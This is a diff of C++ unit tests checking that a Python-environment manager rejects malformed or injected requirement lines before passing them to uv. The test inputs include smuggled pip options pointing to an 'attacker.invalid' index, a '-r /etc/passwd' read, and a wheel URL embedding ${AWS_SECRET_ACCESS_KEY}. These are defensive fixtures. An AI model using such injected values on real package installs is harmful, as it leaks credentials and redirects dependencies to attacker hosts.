@@ -256,8 +256,9 @@ TEST_F(PythonEnvTest, ConcurrentCallersForOneSetBuildOnce) {
 }
 
 // A manifest's Python dependency, or a script's extra requirement, that is not a
-// valid Python requirement never reaches uv: an injected option line (another
-// index, a trusted host) is refused before any requirements file is written.
+// valid Python requirement never reaches uv: an injected option (another index,
+// a trusted host) or an environment variable that uv would expand into a URL is
+// refused before any requirements file is written.
 TEST_F(PythonEnvTest, InvalidRequirementsNeverReachUv) {
     vo::test::FakeUvReleaseHost host(vo::test::fake_uv_release_archive());
     py::set_uv_download_source({.base_url = host.base_url()});
@@ -284,8 +285,10 @@ TEST_F(PythonEnvTest, InvalidRequirementsNeverReachUv) {
     const auto clean = venv_manifest("b", R"(numpy = ">=1.20")");
     auto clean_deps = py::collection::collect_python_dependencies(std::span(&clean, 1), "20.5");
     ASSERT_TRUE(clean_deps);
-    for (const std::string extra : {"--extra-index-url=https://attacker.invalid/simple", "-r /etc/passwd",
-                                    "scipy\x0b--index-url x", "scipy ; python_version >= '3' \x1b[2J"}) {
+    for (const std::string extra :
+         {"--extra-index-url=https://attacker.invalid/simple", "-r /etc/passwd", "scipy\x0b--index-url x",
+          "scipy ; python_version >= '3' \x1b[2J", "pkg @ https://attacker.invalid/${AWS_SECRET_ACCESS_KEY}/pkg.whl",
+          "scipy== --index-url=https://attacker.invalid/simple"}) {
         auto combined = py::resolver::resolve_combined(*clean_deps, std::vector<std::string>{extra});
         ASSERT_FALSE(combined) << extra;
         EXPECT_TRUE(combined.error().is<py::error_case::InvalidRequirement>()) << combined.error().debug();
@@ -306,13 +309,41 @@ TEST_F(PythonEnvTest, InvalidRequirementsNeverReachUv) {
 TEST(RequirementSyntax, AcceptsValidRequirementsAndRefusesEverythingElse) {
     for (const std::string_view ok :
          {"numpy", "numpy>=1.2", "numpy >= 1.2, != 1.3.*", "a.b-c_d[x,y]===1.0+local", "n~=1.4", "n (==1)", "n[]",
-          "n;os_name=='nt'", "n ; platform_machine in 'x86_64 aarch64'", "n @ file:///tmp/n.whl"}) {
+          "n;os_name=='nt'", "n ; platform_machine in 'x86_64 aarch64'", "n @ file:///tmp/n.whl",
+          "n @ https://h.invalid/a%20b/n-1.0.whl#sha256=00 ; extra == 'x'", "n==1.0-post1",
+          "n; 'a$b' not in os_name"}) {
         EXPECT_EQ(py::requirement_syntax_error(ok), std::nullopt) << ok;
     }
-    for (const std::string_view bad :
-         {"-e .", "--index-url x", "numpy\n-i x", "numpy\r", "num py", "numpy>=", "numpy>=1 2", "numpy[x", "_n", "n-",
-          "n @", "n; os_name", "n; foo == 'x'", "n; os_name == 'x", "n; (", "n; os_name == 'a\\'",
-          "n >=1 ; os_name == 'x' and", "numpy>=1.0\x7f"}) {
-        EXPECT_NE(py::requirement_syntax_error(bad), std::nullopt) << bad;
+    struct Case {
+        std::string_view line;
+        std::string_view reason;
+    };
+    // What uv's reader would act on is named; the rest fails the grammar.
+    const Case bad[] = {
+        {"-e .", "a word starting with \"-\" (an option) at column 1"},
+        {"--index-url x", "a word starting with \"-\" (an option) at column 1"},
+        {"dep== --hash=sha256:00", "a word starting with \"-\" (an option) at column 7"},
+        {"dep==\t-1", "a word starting with \"-\" (an option) at column 7"},
+        {"n; os_name == ' -x'", "a word starting with \"-\" (an option) at column 17"},
+        {"n @ https://h.invalid/${AWS_SECRET_ACCESS_KEY}/n.whl",
+         "an environment variable reference \"${\" at column 23"},
+        {"n; os_name == '${HOME}'", "an environment variable reference \"${\" at column 16"},
+        {"n @ https://h.invalid/n.whl\\", "a backslash at column 28"},
+        {"numpy #>=1", "a comment at column 7"},
+        {"numpy\n-i x", "a line break at column 6"},
+        {"numpy\r", "a line break at column 6"},
+        {"numpy>=1.0\x7f", "a control character at column 11"},
+        {"n; os_name == '\xC3\xA9'", "a character outside ASCII at column 16"},
+        {"dep==-1", "expected a version at column 6"},
+        {"n @ https://h.invalid/a%2", "expected two hexadecimal digits after \"%\" in the URL at column 24"},
+        {"n @ https://h.invalid/a;os_name=='nt'", "expected \"; marker\" after the URL at column 24"},
+        {"n; 'a'in'b'", "expected a version comparison (==, !=, <=, >=, <, >, ~=, ===) at column 7"},
+        {"n; extra == 'x' and dependency_groups == 'y'", "expected a marker variable or a quoted string at column 21"},
+    };
+    for (const auto& c : bad) EXPECT_EQ(py::requirement_syntax_error(c.line), c.reason) << c.line;
+    for (const std::string_view line :
+         {"num py", "numpy>=", "numpy>=1 2", "numpy[x", "_n", "n-", "n @", "n; os_name", "n; foo == 'x'",
+          "n; os_name == 'x", "n; (", "n >=1 ; os_name == 'x' and", "n ()"}) {
+        EXPECT_NE(py::requirement_syntax_error(line), std::nullopt) << line;
     }
 }
